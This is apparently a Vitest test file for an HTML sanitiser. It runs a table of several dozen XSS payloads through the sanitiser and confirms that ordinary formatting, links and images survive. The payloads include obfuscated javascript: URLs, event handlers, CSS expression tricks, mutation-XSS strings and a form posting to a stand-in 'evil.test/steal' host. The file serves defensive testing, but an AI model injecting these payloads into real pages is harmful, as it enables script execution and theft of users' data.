// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from './sanitizeHtml'

/** Everything in the cleaned markup that could run code or take the page away. */
function executable(html: string): string[] {
  // The cleaned string is parsed again, as it would be when put in a page, so entities are decoded
  // and the checks below look at real elements and attribute values, not at the spelling of the
  // markup.
  const box = document.createElement('div')
  box.innerHTML = html
  const found: string[] = []
  // `querySelectorAll` does not descend into the content of a `<template>`, so the template
  // element itself is on the list of findings; whatever it holds would otherwise go unnoticed.
  for (const el of box.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase()
    if (['script', 'iframe', 'frame', 'object', 'embed', 'form', 'input', 'button', 'style', 'meta', 'link', 'base', 'svg', 'math', 'template'].includes(tag)) found.push(`<${tag}>`)
    for (const { name, value } of el.attributes) {
      // The HTML parser lower-cases attribute names, so this prefix also finds handlers written as
      // `ONERROR`.
      if (name.startsWith('on')) found.push(`${tag}[${name}]`)
      // These attributes are reported whatever their value, unlike the address attributes below,
      // which count only when their scheme is one of the listed ones.
      if (['srcdoc', 'action', 'formaction', 'xlink:href', 'srcset'].includes(name)) found.push(`${tag}[${name}]`)
      // eslint-disable-next-line no-control-regex -- browsers drop these before reading the scheme
      const bare = value.replace(/[\u0000-\u0020]/g, '').toLowerCase()
      // For `jav&#x09;ascript:alert(1)` the parser yields a tab inside the scheme; `bare` drops it
      // and becomes `javascript:alert(1)`, which matches. The value is reported as it stood, so a
      // failing case shows the surviving address.
      if (['href', 'src', 'poster', 'background'].includes(name) && /^(javascript|vbscript|data):/.test(bare)) found.push(`${tag}[${name}=${value}]`)
      if (name === 'style' && /expression|ession\(|javascript:|binding|behavior|\\|\/\*/i.test(value)) found.push(`${tag}[style]`)
    }
  }
  // An empty list means nothing was found; otherwise each entry names the tag and attribute, which
  // makes the failed comparison readable.
  return found
}

describe('sanitizeHtml drops everything executable', () => {
  // Each row is a test name and the markup fed in. To cover another form, add a row; if it relies
  // on a tag or attribute `executable` does not look for, extend that function too, or the row
  // passes without proving anything.
  it.each([
    ['script tag', '<p>a</p><script>window.x=1</script>'],
    ['script in upper case', '<SCRIPT SRC=//evil.test/x.js></SCRIPT>'],
    ['img onerror', '<img src=x onerror="window.x=1">'],
    ['img onerror without quotes or blanks', '<img/src=x/onerror=alert(1)>'],
    ['svg onload', '<svg onload=alert(1)><circle r=1 /></svg>'],
    ['svg with a script inside', '<svg><script>alert(1)</script></svg>'],
    ['math with a javascript link', '<math><mi xlink:href="javascript:alert(1)">x</mi></math>'],
    ['body onload', '<body onload=alert(1)>x</body>'],
    ['a href javascript:', '<a href="javascript:alert(1)">x</a>'],
    ['a href in mixed case', '<a href="JaVaScRiPt:alert(1)">x</a>'],
    ['a href with entities', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>'],
    ['a href with hex entities and no semicolons', '<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A;alert(1)">x</a>'],
    ['a href with a tab inside the scheme', '<a href="jav&#x09;ascript:alert(1)">x</a>'],
    ['a href with a newline inside the scheme', '<a href="java\nscript:alert(1)">x</a>'],
    ['a href with leading blanks and controls', '<a href=" &#14;  javascript:alert(1)">x</a>'],
    ['a href vbscript:', '<a href="vbscript:msgbox(1)">x</a>'],
    ['a href data:', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
    ['img src data:', '<img src="data:image/svg+xml,<svg onload=alert(1)>">'],
    ['img src javascript:', '<img src="javascript:alert(1)">'],
    ['img srcset with a data address', '<img src="a.png" srcset="data:image/png;base64,AAAA 2x">'],
    ['iframe src', '<iframe src="https://evil.test"></iframe>'],
    ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['object data', '<object data="javascript:alert(1)"></object>'],
    ['embed src', '<embed src="javascript:alert(1)">'],
    ['style element with expression', '<style>p{width:expression(alert(1))}</style><p>x</p>'],
    ['style element with an import', '<style>@import "https://evil.test/x.css";</style>'],
    ['style attribute with expression', '<p style="width:expression(alert(1))">x</p>'],
    ['style attribute with escaped expression', '<p style="width:\\65 xpression(alert(1))">x</p>'],
    ['style attribute with a comment inside expression', '<p style="width:expr/**/ession(alert(1))">x</p>'],
    ['style attribute with a javascript url', '<div style="background:url(javascript:alert(1))">x</div>'],
    ['style attribute with a binding', '<div style="-moz-binding:url(https://evil.test/x.xml#x)">x</div>'],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
    ['base href', '<base href="https://evil.test/">'],
    ['link stylesheet', '<link rel="stylesheet" href="https://evil.test/x.css">'],
    ['form action', '<form action="https://evil.test/steal"><input name="p"><button>go</button></form>'],
    ['button formaction', '<button formaction="javascript:alert(1)">x</button>'],
    ['details ontoggle', '<details open ontoggle=alert(1)>x</details>'],
    ['video poster and handler', '<video poster="javascript:alert(1)" onplay=alert(1) src="https://v.test/a.mp4"></video>'],
    ['table background', '<table background="javascript:alert(1)"><tr><td>x</td></tr></table>'],
    ['mutation through noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
    ['comment breaking out', '<!--<img src="--><img src=x onerror=alert(1)//">'],
    ['template content', '<template><img src=x onerror=alert(1)></template>'],
  ])('%s', (_, html) => {
    expect(executable(sanitizeHtml(html))).toEqual([])
  })
})

// The counterpart to the table above, which a sanitiser returning empty text would also pass: here
// ordinary content has to survive.
describe('sanitizeHtml keeps ordinary markup', () => {
  it('keeps formatting, lists, tables, inline colours and plain pictures', () => {
    const html =
      '<h3>活动规则</h3><p style="color:#E4393C;text-align:center">1. <strong>每日</strong>签到<br><em>领取</em>金豆</p>' +
      '<ul><li>一</li></ul><table border="1"><tbody><tr><th>等级</th><td>1</td></tr></tbody></table>' +
      '<img src="https://img.test/a.png" alt="图"><img src="/static/b.png">'
    const box = document.createElement('div')
    box.innerHTML = sanitizeHtml(html)
    expect(box.querySelector('h3')?.textContent).toBe('活动规则')
    // The style must come back character for character, since the unescaped copy made by
    // `plainCss` is used only for testing and never written back.
    expect(box.querySelector('p')?.getAttribute('style')).toBe('color:#E4393C;text-align:center')
    // One of each of the six tags is in the input, so six matches mean none was dropped or
    // doubled.
    expect(box.querySelectorAll('strong, em, br, li, th, td')).toHaveLength(6)
    // `getAttribute` gives the address as written, whereas the `src` property would resolve
    // `/static/b.png` against the page address. Relative addresses pass because they have no
    // scheme to refuse.
    expect([...box.querySelectorAll('img')].map((img) => img.getAttribute('src'))).toEqual(['https://img.test/a.png', '/static/b.png'])
  })

  it.each([
    ['an in-app page', '/pages/Mall/index/index'],
    ['an in-app page with a query', 'pages/Mall/goods/goods?pid=12'],
    ['a web address', 'https://m.example.test/a?x=1&y=2'],
    ['a phone number', 'tel:4001234567'],
  ])('keeps a link to %s as written', (_, href) => {
    const box = document.createElement('div')
    // The ampersand is escaped to make valid markup, and the parser turns `&amp;` back into `&`,
    // so the attribute read below can be compared with the unescaped `href`.
    box.innerHTML = sanitizeHtml(`<a href="${href.replace(/&/g, '&amp;')}">x</a>`)
    expect(box.querySelector('a')?.getAttribute('href')).toBe(href)
  })
})

describe('sanitizeHtml holding pictures', () => {
  it('keeps a checked picture address aside, so nothing is fetched until the page puts it back; the next call holds nothing', () => {
    const html = '<p>详情</p><img src="https://img.test/d1.jpg" alt="图"><img src="javascript:alert(1)"><img src="data:image/png;base64,AAAA">'
    const box = document.createElement('div')
    // The address check runs before the holding step, so the `javascript:` and `data:` pictures
    // have already lost their `src` and there is nothing to move: both attributes are null. Only
    // the first picture gets a `data-src`.
    box.innerHTML = sanitizeHtml(html, { holdPictures: true })
    expect([...box.querySelectorAll('img')].map((img) => [img.getAttribute('src'), img.getAttribute('data-src')])).toEqual([
      [null, 'https://img.test/d1.jpg'],
      [null, null],
      [null, null],
    ])
    // `executable` does not inspect `data-src`, so the null entries above are what show that a
    // refused address was not merely set aside.
    expect(executable(box.innerHTML)).toEqual([])
    // Holding is a module-level flag that each call sets from its own options and clears in
    // `finally`. This second call passes no options, so the address has to be back in `src`.
    box.innerHTML = sanitizeHtml(html)
    expect(box.querySelector('img')?.getAttribute('src')).toBe('https://img.test/d1.jpg')
  })
})
